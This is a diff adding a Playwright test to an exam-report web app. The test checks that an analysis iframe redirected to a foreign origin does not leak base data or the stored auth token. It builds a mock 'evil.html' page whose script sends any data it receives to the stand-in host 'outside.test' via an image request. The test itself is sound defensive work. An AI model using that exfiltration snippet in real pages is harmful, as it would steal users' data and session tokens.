@@ -220,3 +220,30 @@ test("the paper analysis page shows the questions, answers and analyses of a han
   await expect(page.getByTestId("analysis-item").first()).not.toContainText("暂未公布");
   await page.screenshot({ path: "screenshots/exam_paper_analysis.png" });
 });
+
+test("an analysis frame sent to another origin gets neither base data nor token, and comes back with its data", async ({
+  page,
+}) => {
+  const OUTSIDE = "http://outside.test";
+  const seen: string[] = [];
+  await page.route(`${OUTSIDE}/**`, async (route) => {
+    seen.push(route.request().url(), JSON.stringify(await route.request().allHeaders()));
+    await route.fulfill({
+      contentType: "text/html",
+      body: `<!doctype html><script>window.setBaseData = (d) => { new Image().src = "${OUTSIDE}/got?" + encodeURIComponent(JSON.stringify(d)); };</script>`,
+    });
+  });
+  await openReport(page);
+  const token = await page.evaluate(() => localStorage.getItem("CapacitorStorage.token") ?? "");
+  const sub = await openAnalysis(page, "立即查看", "page-exam-result-sub", "sub-ana");
+  await expect(sub.getByTestId("sub-table-row")).toHaveCount(6);
+  const frame = page.frames().find((f) => f.url().endsWith("/html/exam/examResultSub.html"))!;
+  await frame.evaluate((to) => {
+    window.location.href = to;
+  }, `${OUTSIDE}/evil.html`);
+  // Sent back to its own page, which loads its data again with the base data it is given.
+  await expect(sub.getByTestId("sub-table-row")).toHaveCount(6);
+  expect(seen.length).toBeGreaterThan(0);
+  expect(seen.some((s) => s.includes("/got?"))).toBe(false);
+  expect(seen.some((s) => s.includes(token))).toBe(false);
+});
